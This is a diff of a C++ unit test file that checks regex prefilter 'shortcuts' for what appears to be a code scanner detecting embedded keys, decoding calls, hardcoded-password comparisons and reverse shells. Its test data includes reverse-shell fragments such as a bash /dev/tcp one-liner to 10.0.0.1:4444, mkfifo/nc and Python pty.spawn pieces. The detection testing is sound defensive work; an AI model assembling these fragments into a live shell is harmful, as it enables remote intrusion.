@@ -49,6 +49,14 @@ const std::vector<shaped>& all() {
   return s;
 }
 
+// A pattern, its shortcut and what its random texts are made of.
+struct pieced {
+  const char* name;
+  std::string_view pattern;
+  const platform::Shortcut& shortcut;
+  std::vector<std::string> pieces;
+};
+
 std::string lowerASCII(std::string_view s) {
   std::string out(s);
   for (char& c : out)
@@ -74,6 +82,8 @@ TEST(Shortcuts, EachIsTakenForItsOwnPattern) {
   EXPECT_TRUE(Regex(pat::kHexKey, Regex::Mode::kLatin1, shortcut::kHexKey).shortcut());
   EXPECT_TRUE(Regex(pat::kAssign, Regex::Mode::kLatin1, shortcut::kAssign).shortcut());
   EXPECT_TRUE(Regex(pat::kListAssign, Regex::Mode::kLatin1, shortcut::kListAssign).shortcut());
+  EXPECT_TRUE(Regex(pat::kGateDecl, Regex::Mode::kLatin1, shortcut::kGateDecl).shortcut());
+  EXPECT_TRUE(Regex(pat::kDecodeCall, Regex::Mode::kLatin1, shortcut::kDecodeCall).shortcut());
 }
 
 // The pieces of assignments in the languages whose input is followed:
@@ -97,12 +107,7 @@ std::vector<std::string> decodePieces() {
 // A pattern with a check finds what it finds without one, groups and all,
 // on texts that come close to its values, and from inside a text too.
 TEST(Shortcuts, ChecksNeverHideAMatch) {
-  const struct {
-    const char* name;
-    std::string_view pattern;
-    const platform::Shortcut& shortcut;
-    std::vector<std::string> pieces;
-  } cases[] = {
+  const pieced cases[] = {
       {"embedded constant", pat::kEmbeddedConst, shortcut::kEmbeddedConst,
        {"public_key = ", "ROOT_CERT: str = ", "verifyKey=", "b", "u8", "\"", "'", "`", "MIIBIjANBgkqhkiG9w0BAQEF",
         "AAOCAQ8AMIIBCgKCAQEA", "+/=", " ", "\n", "\t", ",", "x"}},
@@ -112,6 +117,10 @@ TEST(Shortcuts, ChecksNeverHideAMatch) {
       {"assignment", pat::kAssign, shortcut::kAssign, assignPieces()},
       {"list assignment", pat::kListAssign, shortcut::kListAssign, assignPieces()},
       {"decoding call", pat::kDecodeCall, shortcut::kDecodeCall, decodePieces()},
+      {"string constant", pat::kGateDecl, shortcut::kGateDecl,
+       {"#", "# ", "#\t", "define", "#define ", " \t", "const", "static ", "final", "readonly", "constexpr",
+        "unsigned", "char", "*", "K", "KEY_1", "_x", "9", "[", "]", "[16]", "[ ]", ":", ": str", "=", " = ", "\"",
+        "\"abcd\"", "\"magic-word\"", "\"ab\"", ";", "\n", " ", "x", "(", std::string(70, 'a')}},
   };
   std::mt19937 rng(5);
   for (const auto& c : cases) {
@@ -159,48 +168,16 @@ TEST(Shortcuts, FindWhatTheEngineFinds) {
   }
 }
 
-// The remote-shell pattern is screened by the pieces it is given: every
-// text it matches must hold one of them.
-TEST(Shortcuts, RemoteShellNeedsHoldForWhatItMatches) {
-  const Regex re(pat::kRevShellAny, Regex::Mode::kLatin1);
-  const std::string pieces[] = {
-      "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", "sh -i", "nc ", "ncat.exe ", "NC.EXE\t", "-e ", "-c ", "-E ",
-      "cmd", "CMD.exe", "/bin/sh", "sh", "bash", " ", "\t", "\n", "\r", "\f", "x", "|", ";", "socat ",
-      "exec:'/bin/bash'", "mkfifo /tmp/f", "| nc 1 2", "<&3 >&3", "<& %d >& %d", "open(STDIN, \">&",
-      "os.dup2(s.fileno(),0) pty.spawn", "fsockopen(", "shell_exec('sh", "TCPSocket.new(", "system(c", "9 0>&1",
-      "/dev/udp/h/53"};
-  std::mt19937 rng(11);
-  int matched = 0;
-  for (int n = 0; n < 30000; ++n) {
-    std::string t;
-    const int parts = static_cast<int>(rng() % 12);
-    for (int k = 0; k < parts; ++k) t += pieces[rng() % std::size(pieces)];
-    if (!re.Match(t)) continue;
-    ++matched;
-    std::string lower = t;
-    for (char& c : lower)
-      if (c >= 'A' && c <= 'Z') c = static_cast<char>(c - 'A' + 'a');
-    bool holds = false;
-    for (std::string_view need : shortcut::kRevShellAny.needs) {
-      std::string n(need);
-      for (char& c : n)
-        if (c >= 'A' && c <= 'Z') c = static_cast<char>(c - 'A' + 'a');
-      holds = holds || lower.find(n) != std::string::npos;
-    }
-    ASSERT_TRUE(holds) << t;
-  }
-  EXPECT_GT(matched, 100);
-}
-
-// The other screened patterns the same way: every text one matches holds
-// one of its pieces, in any case.
+// A pattern screened by the pieces it is given: every text it matches
+// holds one of them, in any case.
 TEST(Shortcuts, NeedsHoldForWhatEachMatches) {
-  const struct {
-    const char* name;
-    std::string_view pattern;
-    const platform::Shortcut& shortcut;
-    std::vector<std::string> pieces;
-  } cases[] = {
+  const pieced cases[] = {
+      {"remote shell", pat::kRevShellAny, shortcut::kRevShellAny,
+       {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", "sh -i", "nc ", "ncat.exe ", "NC.EXE\t", "-e ", "-c ", "-E ",
+        "cmd", "CMD.exe", "/bin/sh", "sh", "bash", " ", "\t", "\n", "\r", "\f", "x", "|", ";", "socat ",
+        "exec:'/bin/bash'", "mkfifo /tmp/f", "| nc 1 2", "<&3 >&3", "<& %d >& %d", "open(STDIN, \">&",
+        "os.dup2(s.fileno(),0) pty.spawn", "fsockopen(", "shell_exec('sh", "TCPSocket.new(", "system(c", "9 0>&1",
+        "/dev/udp/h/53"}},
       {"password line", pat::kAuthLine, shortcut::kAuthLine,
        {"strcmp(", "STRNCASECMP (", "memcmp(", "user->", "PASSWORD", "passwd", "Pwd", "pwd_", "passphrase",
         "MasterKey", "master_pass", "backdoor", "x", "_", " ", ",", "==", "!=", ".equals(", ".EqualsIgnoreCase (",
@@ -218,7 +195,7 @@ TEST(Shortcuts, NeedsHoldForWhatEachMatches) {
     int matched = 0;
     for (int n = 0; n < 30000; ++n) {
       std::string t;
-      const int parts = static_cast<int>(rng() % 8);
+      const int parts = static_cast<int>(rng() % 12);
       for (int k = 0; k < parts; ++k) t += c.pieces[rng() % c.pieces.size()];
       if (!re.Match(t)) continue;
       ++matched;
